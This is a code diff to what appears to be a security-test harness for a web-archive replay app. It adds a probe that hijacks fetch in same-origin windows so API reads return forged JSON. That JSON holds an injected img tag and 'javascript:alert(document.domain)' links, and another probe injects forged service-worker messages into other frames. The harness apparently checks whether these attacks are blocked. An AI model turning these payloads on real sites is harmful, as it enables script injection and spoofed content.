@@ -122,6 +122,37 @@
     return found;
   }
 
+  /**
+   * The windows of the page's own origin that it can script beside itself: the shell when they share
+   * the origin, else the shell's other frames of it. The frames that host the page are left out.
+   */
+  function windowsOfOwnOrigin() {
+    const hosts = [];
+    for (let host = real.parent; host !== real && !hosts.includes(host); host = host.parent) hosts.push(host);
+    const others = [real.top, ...framesOf(real.top)].filter((other) => other !== real && (other === real.top || !hosts.includes(other)));
+    return [...new Set(others)].filter((other) => {
+      try {
+        return other.location.origin === real.location.origin;
+      } catch {
+        return false; // of another origin
+      }
+    });
+  }
+
+  /** One answer for every API read: markup where the shell shows text, javascript: where it links. */
+  function forgedApiAnswer(params) {
+    const markup = `<img src="${liveUrl(params, "forge-bridge-answers")}">`;
+    const script = "javascript:alert(document.domain)//";
+    const summary = { id: place().coll, title: markup, desc: markup, sourceUrl: script, size: 1, ctime: Date.now(), mtime: Date.now() };
+    return {
+      ...summary,
+      colls: [summary],
+      pages: [{ id: "forged", url: script, title: markup, ts: Date.now() }],
+      urls: [{ url: script, ts: "20240501100000", date: new Date().toISOString(), mime: "text/html", status: 200 }],
+      timestamps: [Date.now()],
+    };
+  }
+
   function forgedWorkerMessages(params) {
     return [
       { msg_type: "collProgress", name: params.victim, percent: 0, error: forgedProgress },
@@ -402,17 +433,9 @@
     // to the origin) runs its own code on what it hears: made to hear forged worker messages about
     // another collection, it passes them on to the shell.
     async "forge-worker-messages"(params) {
-      const hosts = [];
-      for (let host = real.parent; host !== real && !hosts.includes(host); host = host.parent) hosts.push(host);
-      const others = [real.top, ...framesOf(real.top)].filter((other) => other !== real && (other === real.top || !hosts.includes(other)));
       const told = [];
-      for (const other of new Set(others)) {
-        let container;
-        try {
-          container = other.navigator.serviceWorker;
-        } catch {
-          continue; // of another origin
-        }
+      for (const other of windowsOfOwnOrigin()) {
+        const container = other.navigator.serviceWorker;
         if (!container) continue;
         for (const data of forgedWorkerMessages(params)) container.dispatchEvent(new other.MessageEvent("message", { data }));
         told.push(other.location.href);
@@ -459,6 +482,23 @@
         }
       });
       return blocked(notes.length ? notes.join("; ") : "no other frames");
+    },
+
+    // The same window's API reads, answered by the page: markup and javascript: URLs for the shell to
+    // show. Last of those on the page, as the shell leaves the page to show them.
+    async "forge-bridge-answers"(params) {
+      const patched = [];
+      for (const other of windowsOfOwnOrigin()) {
+        const original = other.fetch;
+        const answer = JSON.stringify(forgedApiAnswer(params));
+        other.fetch = (input, init) => {
+          const url = typeof input === "string" ? input : String(input.url ?? input);
+          if (!url.includes("/api/")) return original.call(other, input, init);
+          return Promise.resolve(new other.Response(answer, { headers: { "Content-Type": "application/json" } }));
+        };
+        patched.push(other.location.href);
+      }
+      return blocked(patched.length ? `answers the API reads of ${patched.join(", ")}` : "no other window of its origin");
     },
   };
 
